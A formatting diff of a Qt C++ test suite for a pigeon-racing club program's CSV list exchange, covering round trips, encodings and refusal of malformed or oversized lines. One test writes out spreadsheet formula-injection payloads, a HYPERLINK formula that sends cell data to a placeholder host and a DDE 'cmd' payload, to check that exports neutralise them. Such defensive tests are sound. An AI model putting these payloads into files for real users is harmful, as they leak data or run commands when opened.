@@ -11,11 +11,15 @@
 #include <QSqlQuery>
 #include <QtTest>
 
-namespace {
+namespace
+{
 QStringList pigeonsOf(Database& db, int fancier)
 {
     QSqlQuery q;
-    db.select(q, "SELECT country, year, band, color, sex, elcode FROM pigeons WHERE fancier = ? ORDER BY band", {fancier});
+    db.select(q,
+              "SELECT country, year, band, color, sex, elcode FROM pigeons WHERE fancier = ? ORDER "
+              "BY band",
+              {fancier});
     QStringList rows;
     while (q.next()) {
         QStringList row;
@@ -27,7 +31,8 @@ QStringList pigeonsOf(Database& db, int fancier)
 }
 } // namespace
 
-class TestListExchange : public QObject {
+class TestListExchange : public QObject
+{
     Q_OBJECT
 private Q_SLOTS:
     void csvThereAndBack_data();
@@ -56,11 +61,12 @@ void TestListExchange::csvThereAndBack_data()
 void TestListExchange::csvThereAndBack()
 {
     QFETCH(QChar, separator);
-    const QList<QStringList> rows = {{"Name", "City"},
-                                     {"Peeters; Jan", "Ieper, West"},        // separators inside
-                                     {"De \"Smid\"", " spaced "},            // quotes, spaces kept
-                                     {"Özdemir Łukasz", "Zürich\nLine two"}, // non-ASCII, a line break
-                                     {"", "only city"}};
+    const QList<QStringList> rows = {
+        {"Name", "City"},
+        {"Peeters; Jan", "Ieper, West"},        // separators inside
+        {"De \"Smid\"", " spaced "},            // quotes, spaces kept
+        {"Özdemir Łukasz", "Zürich\nLine two"}, // non-ASCII, a line break
+        {"", "only city"}};
     const QByteArray file = Csv::Write(rows, separator);
     QVERIFY(file.startsWith("\xEF\xBB\xBF")); // spreadsheets see UTF-8
     QVERIFY(file.contains("\r\n"));
@@ -99,7 +105,8 @@ void TestListExchange::pigeonListThereAndBack()
     Database& db = t.db();
     AddFancier(db, 1, "11111111", "Aerts");
     QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, color, sex, elcode) VALUES "
-                    "(1, 'BE', '25', '0001234567', 'BLA', 'F', '0A0B0C0D'), (1, 'NL', '24', '0000000042', 'R\u00D6D', ' ', ' ')"));
+                    "(1, 'BE', '25', '0001234567', 'BLA', 'F', '0A0B0C0D'), (1, 'NL', '24', "
+                    "'0000000042', 'R\u00D6D', ' ', ' ')"));
     const QStringList before = pigeonsOf(db, 1);
     QString error;
     const QByteArray file = ListExchange::PigeonListFile(db, 1, &error);
@@ -109,7 +116,8 @@ void TestListExchange::pigeonListThereAndBack()
     QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
     QVERIFY(ListExchange::ReplacePigeonList(db, 1, checked.rows));
     QCOMPARE(pigeonsOf(db, 1), before);
-    QCOMPARE(db.scalar("SELECT volring FROM pigeons WHERE elcode = '0A0B0C0D'").toString(), QString("BE250001234567"));
+    QCOMPARE(db.scalar("SELECT volring FROM pigeons WHERE elcode = '0A0B0C0D'").toString(),
+             QString("BE250001234567"));
 }
 
 void TestListExchange::pigeonLinesRefused()
@@ -118,7 +126,8 @@ void TestListExchange::pigeonLinesRefused()
     Database& db = t.db();
     AddFancier(db, 1, "11111111", "Aerts");
     AddFancier(db, 2, "22222222", "Baert");
-    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, elcode) VALUES (1, 'BE', '25', '0000000009', ' '), "
+    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, elcode) VALUES (1, 'BE', "
+                    "'25', '0000000009', ' '), "
                     "(2, 'BE', '25', '0000000077', '0F0F0F0F')"));
     // Headers in another order and spelling; a short band completed; six bad lines.
     const QByteArray file = "Band;Country;Year;Color;Sex;Chip\n"
@@ -136,12 +145,15 @@ void TestListExchange::pigeonLinesRefused()
     QCOMPARE(checked.rows.constFirst().elcode, QString("0A0B0C0D"));
     QCOMPARE(checked.refused.size(), 7);
     QVERIFY(checked.refused.at(0).startsWith("Line 3: the country"));
-    QVERIFY2(checked.refused.contains("BE-25-0000000123 (line 8): the band is in the list twice (also BE-25-0000000123 "
-                                      "(line 2))."),
+    QVERIFY2(checked.refused.contains(
+                 "BE-25-0000000123 (line 8): the band is in the list twice (also BE-25-0000000123 "
+                 "(line 2))."),
              qPrintable(checked.refused.join('\n')));
-    QVERIFY2(checked.refused.contains("BE-25-0000000129 (line 9): the El. band 0F0F0F0F is on pigeon BE-25-0000000077 of "
-                                      "Baert already."),
-             qPrintable(checked.refused.join('\n')));
+    QVERIFY2(
+        checked.refused.contains(
+            "BE-25-0000000129 (line 9): the El. band 0F0F0F0F is on pigeon BE-25-0000000077 of "
+            "Baert already."),
+        qPrintable(checked.refused.join('\n')));
     QCOMPARE(pigeonsOf(db, 1).size(), 1); // checking stores nothing
 }
 
@@ -158,9 +170,12 @@ void TestListExchange::fancierListThereAndBack()
     const auto checked = ListExchange::CheckFancierList(other.db(), file);
     QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
     QVERIFY(ListExchange::AddFanciers(other.db(), checked.rows));
-    QCOMPARE(other.db().scalar("SELECT name FROM fanciers WHERE licence = '11111111'").toString(), QString("De \"Smid\"; Jan"));
-    QCOMPARE(other.db().scalar("SELECT city FROM fanciers WHERE licence = '22222222'").toString(), QString("Zürich, Oost"));
-    QCOMPARE(other.db().scalar("SELECT count(*) FROM fanciers WHERE actief = ?", {true}).toInt(), 2);
+    QCOMPARE(other.db().scalar("SELECT name FROM fanciers WHERE licence = '11111111'").toString(),
+             QString("De \"Smid\"; Jan"));
+    QCOMPARE(other.db().scalar("SELECT city FROM fanciers WHERE licence = '22222222'").toString(),
+             QString("Zürich, Oost"));
+    QCOMPARE(other.db().scalar("SELECT count(*) FROM fanciers WHERE actief = ?", {true}).toInt(),
+             2);
     // Again: both are stored already, and a bad licence: nothing is taken.
     const auto again = ListExchange::CheckFancierList(other.db(), file + "1234,Nobody\n");
     QCOMPARE(again.rows.size(), 0);
@@ -172,9 +187,10 @@ void TestListExchange::aFileWithoutPigeonsEmptiesNothing_data()
 {
     QTest::addColumn<QByteArray>("file");
     QTest::addColumn<int>("pigeons"); // in the file
-    QTest::newRow("lines ended by CR alone") << QByteArray("Country;Year;Band;Colour;Sex;El. band\rBE;25;7;;;0a0b0c0d\r"
-                                                           "NL;24;8;;;\r")
-                                             << 2;
+    QTest::newRow("lines ended by CR alone")
+        << QByteArray("Country;Year;Band;Colour;Sex;El. band\rBE;25;7;;;0a0b0c0d\r"
+                      "NL;24;8;;;\r")
+        << 2;
     QTest::newRow("a header only") << QByteArray("Country;Year;Band;Colour;Sex;El. band\r\n") << 0;
     QTest::newRow("a header only, ended by CR") << QByteArray("Country;Year;Band\r") << 0;
 }
@@ -187,7 +203,8 @@ void TestListExchange::aFileWithoutPigeonsEmptiesNothing()
     TestDatabase t;
     Database& db = t.db();
     AddFancier(db, 1, "11111111", "Aerts");
-    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, elcode) VALUES (1, 'FR', '20', '0000000001', ' ')"));
+    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, elcode) VALUES (1, 'FR', "
+                    "'20', '0000000001', ' ')"));
     const auto checked = ListExchange::CheckPigeonList(db, 1, file);
     QCOMPARE(checked.rows.size(), pigeons);
     if (pigeons > 0) {
@@ -198,7 +215,8 @@ void TestListExchange::aFileWithoutPigeonsEmptiesNothing()
         return;
     }
     QCOMPARE(checked.refused.size(), 1);
-    QVERIFY2(checked.refused.constFirst().startsWith("The file holds no pigeon"), qPrintable(checked.refused.constFirst()));
+    QVERIFY2(checked.refused.constFirst().startsWith("The file holds no pigeon"),
+             qPrintable(checked.refused.constFirst()));
     QCOMPARE(pigeonsOf(db, 1).size(), 1);
     // Asked for, an empty list is what the file says.
     const auto asked = ListExchange::CheckPigeonList(db, 1, file, true);
@@ -245,9 +263,11 @@ void TestListExchange::whatIsWrittenReadsBackAsItWas()
 void TestListExchange::spreadsheetEncodings_data()
 {
     // The same fancier list as spreadsheets save it.
-    const QString text = QString::fromUtf8("Licence;Name;City\r\n12345678;Jos\u00e9 Van D\u00fcrme;Li\u00e8ge\r\n");
+    const QString text =
+        QString::fromUtf8("Licence;Name;City\r\n12345678;Jos\u00e9 Van D\u00fcrme;Li\u00e8ge\r\n");
     auto utf16 = [&](bool little, bool mark) {
-        QByteArray bytes = mark ? (little ? QByteArray("\xFF\xFE") : QByteArray("\xFE\xFF")) : QByteArray();
+        QByteArray bytes =
+            mark ? (little ? QByteArray("\xFF\xFE") : QByteArray("\xFE\xFF")) : QByteArray();
         for (const QChar c : text) {
             const char lo = char(c.unicode() & 0xFF), hi = char(c.unicode() >> 8);
             bytes.append(little ? lo : hi);
@@ -258,7 +278,8 @@ void TestListExchange::spreadsheetEncodings_data()
     QTest::addColumn<QByteArray>("file");
     QTest::addColumn<bool>("ansi");
     QTest::addColumn<QString>("said"); // empty: read as it went
-    QTest::newRow("UTF-8 with its mark") << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << false << "";
+    QTest::newRow("UTF-8 with its mark")
+        << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << false << "";
     QTest::newRow("UTF-8, lines ended by CR") << text.toUtf8().replace("\r\n", "\r") << false << "";
     QTest::newRow("UTF-16 little-endian with its mark") << utf16(true, true) << false << "";
     QTest::newRow("UTF-16 big-endian with its mark") << utf16(false, true) << false << "";
@@ -267,7 +288,8 @@ void TestListExchange::spreadsheetEncodings_data()
     QTest::newRow("ANSI, read as ANSI") << text.toLatin1() << true << "";
     // Its mark says what a file is, also when ANSI was asked for.
     QTest::newRow("UTF-16 with its mark, ANSI asked") << utf16(true, true) << true << "";
-    QTest::newRow("UTF-8 with its mark, ANSI asked") << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << true << "";
+    QTest::newRow("UTF-8 with its mark, ANSI asked")
+        << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << true << "";
 }
 
 void TestListExchange::spreadsheetEncodings()
@@ -276,10 +298,12 @@ void TestListExchange::spreadsheetEncodings()
     QFETCH(bool, ansi);
     QFETCH(QString, said);
     TestDatabase t;
-    const auto checked = ListExchange::CheckFancierList(t.db(), file, ansi ? Csv::Encoding::Ansi : Csv::Encoding::Unicode);
+    const auto checked = ListExchange::CheckFancierList(
+        t.db(), file, ansi ? Csv::Encoding::Ansi : Csv::Encoding::Unicode);
     if (!said.isEmpty()) {
         QCOMPARE(checked.refused.size(), 1);
-        QVERIFY2(checked.refused.constFirst().startsWith(said), qPrintable(checked.refused.constFirst()));
+        QVERIFY2(checked.refused.constFirst().startsWith(said),
+                 qPrintable(checked.refused.constFirst()));
         QVERIFY(checked.refused.constFirst().contains("read it as ANSI"));
         return;
     }
@@ -295,8 +319,8 @@ void TestListExchange::formulasNeverRunInASpreadsheet()
     // list imported and exported again gives it back as it was.
     TestDatabase t;
     Database& db = t.db();
-    const QStringList names = {"=HYPERLINK(\"http://x/?\"&A1,\"click\")", "+SUM(1+1)", "-2+3+cmd|' /C calc'!A0",
-                               "@SUM(A1)", "Plain Name"};
+    const QStringList names = {"=HYPERLINK(\"http://x/?\"&A1,\"click\")", "+SUM(1+1)",
+                               "-2+3+cmd|' /C calc'!A0", "@SUM(A1)", "Plain Name"};
     QByteArray file = "Licence;Name\n";
     for (int i = 0; i < names.size(); ++i) {
         QList<QStringList> line = {{QString("1000000%1").arg(i), names.at(i)}};
@@ -310,7 +334,8 @@ void TestListExchange::formulasNeverRunInASpreadsheet()
     QString error;
     const QByteArray exported = ListExchange::FancierListFile(db, &error);
     for (const QString& name : names.mid(0, 4)) {
-        QVERIFY2(!exported.contains(("\n" + name).toUtf8()) && !exported.contains((";" + name).toUtf8()) &&
+        QVERIFY2(!exported.contains(("\n" + name).toUtf8()) &&
+                     !exported.contains((";" + name).toUtf8()) &&
                      !exported.contains((",\"" + name).toUtf8()),
                  qPrintable(name));
     }
@@ -335,12 +360,14 @@ void TestListExchange::hostileLinesAreRefusedByLine_data()
     const QByteArray header = "Country;Year;Band;Colour;Sex;El. band\n";
     QTest::newRow("a NUL byte in a band") << header + QByteArray("BE;25;12\0", 9) + "34567;;;\n"
                                           << "Line 2: the Band holds a control character" << 200;
-    QTest::newRow("a colour of a megabyte") << header + "BE;25;1;" + QByteArray(1 << 20, 'X') + ";;\n"
-                                            << "Line 2: the colour \"XXXXXXXX" << 200;
+    QTest::newRow("a colour of a megabyte")
+        << header + "BE;25;1;" + QByteArray(1 << 20, 'X') + ";;\n"
+        << "Line 2: the colour \"XXXXXXXX" << 200;
     QByteArray many = header;
     for (int i = 0; i < ListExchange::MaxPigeons + 5; ++i)
         many += "BE;25;" + QByteArray::number(i) + ";;;\n";
-    QTest::newRow("more pigeons than a fancier has") << many << "a fancier's list has at most 10000 pigeons" << 200;
+    QTest::newRow("more pigeons than a fancier has")
+        << many << "a fancier's list has at most 10000 pigeons" << 200;
 }
 
 void TestListExchange::hostileLinesAreRefusedByLine()
@@ -353,9 +380,11 @@ void TestListExchange::hostileLinesAreRefusedByLine()
     const auto checked = ListExchange::CheckPigeonList(t.db(), 1, file);
     QVERIFY(checked.rows.isEmpty());
     QVERIFY(!checked.refused.isEmpty());
-    QVERIFY2(checked.refused.constFirst().contains(said), qPrintable(checked.refused.constFirst().left(300)));
+    QVERIFY2(checked.refused.constFirst().contains(said),
+             qPrintable(checked.refused.constFirst().left(300)));
     for (const QString& r : checked.refused)
-        QVERIFY2(r.size() <= longest, qPrintable(r.left(300))); // a value is cut, never repeated whole
+        QVERIFY2(r.size() <= longest,
+                 qPrintable(r.left(300))); // a value is cut, never repeated whole
 }
 
 QTEST_GUILESS_MAIN(TestListExchange)
